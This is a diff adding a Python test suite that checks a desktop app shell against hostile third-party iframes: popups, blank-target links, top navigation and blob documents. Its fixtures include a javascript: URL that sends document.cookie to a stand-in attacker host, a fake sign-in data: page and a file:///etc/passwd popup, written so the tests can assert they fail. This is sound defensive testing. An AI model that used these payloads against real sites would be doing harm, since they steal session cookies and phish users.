@@ -1,0 +1,203 @@
+"""What a third-party frame inside a service page can do to the window.
+
+Each case shows a service page that embeds a frame of evil.test, clicks in it for real
+(xdotool), and checks what the service saw, what the default browser received and that the
+window still shows the service page: its own button, clicked last, answers from the app's
+address. Nothing here waits a fixed time: every check follows an event that the client can
+only cause after the attack has been dealt with.
+"""
+
+import os
+import time
+
+import harness
+from harness import Failure, EVIL_HOST, OTHER_HOST, WEB_HOST, beacon
+from run_case import APP, LOAD_TIMEOUT, ON_LOAD, case, main_window_id, need, requests_to, \
+    wait_load, xdotool
+
+EVENT_TIMEOUT = 20  # a failure bound, not a wait
+
+FRAME_WIDTH, FRAME_HEIGHT, STRIP = 600, 300, 60
+ALIVE_AT = (770, 125)
+
+
+def service_page(frames, body=""):
+    """The app with frames stacked on the left (each FRAME_HEIGHT high) and its own button
+    on their right, at ALIVE_AT."""
+    parts = []
+    for i, (src, attributes) in enumerate(frames):
+        parts.append(f"<iframe src='{src}' {attributes} style='position:absolute;left:0;"
+                     f"top:{i * FRAME_HEIGHT}px;width:{FRAME_WIDTH}px;height:{FRAME_HEIGHT}px;"
+                     "border:0'></iframe>")
+    parts.append("<button id='alive' style='position:absolute;left:620px;top:0;width:300px;"
+                 "height:250px'>alive</button>")
+    parts.append(body)
+    return harness.html_page(
+        "App", "".join(parts),
+        ON_LOAD + "document.getElementById('alive').addEventListener('click', () => "
+        "beacon('alive'));\n")
+
+
+def strip_links(links, script=""):
+    """A frame page of links, one STRIP high each: (href, target, id)."""
+    body = "".join(
+        f"<a id='{ident}' href=\"{href}\" target='{target}' style='display:block;width:100%;"
+        f"height:{STRIP}px;background:#c33;color:#fff'>{ident}</a>"
+        for href, target, ident in links)
+    return harness.html_page("Frame", body, ON_LOAD + script)
+
+
+def click(box, x, y):
+    xdotool(box, "mousemove", "--window", main_window_id(box), str(x), str(y), "click", "1")
+
+
+def click_strip(box, index, frame=0):
+    click(box, 300, frame * FRAME_HEIGHT + index * STRIP + STRIP // 2)
+
+
+def wait_until(what, check, timeout=EVENT_TIMEOUT):
+    deadline = time.monotonic() + timeout
+    while True:
+        value = check()
+        if value:
+            return value
+        if time.monotonic() > deadline:
+            raise Failure(f"{what}: not seen within {timeout} s")
+        time.sleep(0.05)
+
+
+def wait_record(box, count):
+    """The browser's record once it holds count addresses."""
+    return wait_until(f"{count} address(es) in the browser's record",
+                      lambda: (lambda r: r if len(r) >= count else None)(
+                          harness.read_record(box.record)))
+
+
+def still_shows_app(box):
+    """Clicks the app's own button: its beacon, sent from the app's address, proves that the
+    window still shows the service page (and comes after everything clicked before)."""
+    since = time.monotonic()
+    click(box, *ALIVE_AT)
+    entry = box.service.wait_for(lambda r: beacon("alive")(r) and r["t"] > since, EVENT_TIMEOUT)
+    need(entry is not None, "the service page no longer answers its own button")
+    need(entry["query"]["href"] == APP, f"the window shows {entry['query']['href']}")
+
+
+def evil_paths(box):
+    return sorted({r["path"] for r in requests_to(box, EVIL_HOST)})
+
+
+def plovix_lines(client):
+    return [l for l in client.stderr_text().splitlines() if l.startswith("plovix")]
+
+
+EXFILTRATE = f"javascript:fetch('https://{EVIL_HOST}/x?'+origin+document.cookie)"
+PHISH = "data:text/html,<title>Sign in</title><p>Your session expired"
+POPUPS = ["data:text/html,<p>phish", "file:///etc/passwd", "about:blank",
+          "plovix://localhost/invoke.html", EXFILTRATE]
+
+
+@case("frame_new_window_never_runs_or_shows_in_the_window",
+      app_page=service_page([(f"https://{EVIL_HOST}/f", "sandbox='allow-popups'"),
+                             (f"https://{EVIL_HOST}/g", "")]),
+      pages={
+          (EVIL_HOST, "/f"): strip_links([(EXFILTRATE, "_blank", "play"),
+                                          (PHISH, "_blank", "phish")]),
+          # One click, many new windows; the link itself asks for the mail program.
+          (EVIL_HOST, "/g"): strip_links(
+              [("mailto:victim@example.org", "_blank", "mail")],
+              "document.getElementById('mail').addEventListener('click', () => {\n"
+              + "".join(f"  window.open({address!r});\n" for address in POPUPS)
+              + "  window.open(URL.createObjectURL(new Blob(['<p>blob'], {type: 'text/html'})));\n"
+              "});\n"),
+      })
+def frame_new_window_never_runs_or_shows_in_the_window(box, start):
+    client = start()
+    wait_load(box, client)
+    click_strip(box, 0)  # javascript: from a sandboxed frame
+    click_strip(box, 1)  # data: document
+    click_strip(box, 0, frame=1)
+    need(wait_record(box, 1) == ["mailto:victim@example.org"],
+         f"the mail program received {harness.read_record(box.record)}")
+    still_shows_app(box)
+    need(not requests_to(box, EVIL_HOST, "/x"), "the frame's script ran in the service page")
+    need(harness.settled_record(box) == ["mailto:victim@example.org"],
+         f"the browser received {harness.read_record(box.record)}")
+    need(not plovix_lines(client), f"unexpected diagnostics: {plovix_lines(client)}")
+
+
+@case("blank_target_links_of_frames_and_pages_go_through_the_policy",
+      app_page=service_page(
+          [(f"https://{EVIL_HOST}/f", "")],
+          f"<a href='https://{OTHER_HOST}/x' target='_blank' style='position:absolute;left:620px;"
+          "top:300px;width:300px;height:100px'>external</a>"
+          f"<a href='https://{WEB_HOST}/second' target='_blank' style='position:absolute;"
+          "left:620px;top:450px;width:300px;height:100px'>own</a>"),
+      pages={
+          (EVIL_HOST, "/f"): strip_links([(f"https://{OTHER_HOST}/from-frame", "_blank", "out")]),
+          (WEB_HOST, "/second"): harness.html_page("Second", "<p>second</p>", ON_LOAD),
+      })
+def blank_target_links_go_through_the_policy(box, start):
+    client = start()
+    wait_load(box, client)
+    click_strip(box, 0)
+    need(wait_record(box, 1) == [f"https://{OTHER_HOST}/from-frame"],
+         f"the browser received {harness.read_record(box.record)}")
+    click(box, 770, 350)
+    need(wait_record(box, 2)[1:] == [f"https://{OTHER_HOST}/x"],
+         f"the browser received {harness.read_record(box.record)}")
+    still_shows_app(box)
+    # The service's own address opens in the window.
+    click(box, 770, 500)
+    wait_load(box, client, f"https://{WEB_HOST}/second")
+    need(harness.settled_record(box) == [f"https://{OTHER_HOST}/from-frame",
+                                             f"https://{OTHER_HOST}/x"],
+         f"the browser received {harness.read_record(box.record)}")
+    need(not requests_to(box, OTHER_HOST), "a request reached the links' host")
+
+
+@case("frame_top_navigation_to_other_programs_keeps_the_page",
+      app_page=service_page([(f"https://{EVIL_HOST}/f", "")]),
+      pages={(EVIL_HOST, "/f"): strip_links([("mailto:victim@example.org", "_top", "mail"),
+                                             ("web+evil:payload", "_top", "unknown"),
+                                             ("tel:+15550100", "_top", "tel")])})
+def frame_top_navigation_to_other_programs(box, start):
+    client = start()
+    wait_load(box, client)
+    click_strip(box, 0)
+    need(wait_record(box, 1) == ["mailto:victim@example.org"],
+         f"the mail program received {harness.read_record(box.record)}")
+    for index, address in ((1, "web+evil:payload"), (2, "tel:+15550100")):
+        click_strip(box, index)
+        wait_until(f"a diagnostic line for {address}",
+                   lambda: any(address in l for l in plovix_lines(client)))
+    still_shows_app(box)
+    lines = plovix_lines(client)
+    need(len(lines) == 2 and all(l.startswith("plovix-shell: failed to open ") for l in lines),
+         f"diagnostics: {lines}")
+    need(harness.settled_record(box) == ["mailto:victim@example.org"],
+         f"the browser received {harness.read_record(box.record)}")
+
+
+# A script literal: "</" is written "<\/" so that it does not end the frame's own script.
+BLOB_DOCUMENT = f"'<p>evil<script>fetch(\"https://{EVIL_HOST}/blob-shown\")<\\/script>'"
+
+
+@case("frame_blob_never_becomes_the_window",
+      app_page=service_page([(f"https://{EVIL_HOST}/f", "")]),
+      pages={(EVIL_HOST, "/f"): strip_links(
+          [("#", "", "blob")],
+          "document.getElementById('blob').addEventListener('click', (event) => {\n"
+          "  event.preventDefault();\n"
+          f"  top.location = URL.createObjectURL(new Blob([{BLOB_DOCUMENT}],"
+          " {type: 'text/html'}));\n"
+          "});\n")})
+def frame_blob_never_becomes_the_window(box, start):
+    client = start()
+    wait_load(box, client)
+    click_strip(box, 0)
+    still_shows_app(box)
+    need("/blob-shown" not in evil_paths(box), "the third party's blob document ran")
+    record = harness.settled_record(box)
+    need(not record, f"the browser received {record}")
+    need(not plovix_lines(client), f"unexpected diagnostics: {plovix_lines(client)}")
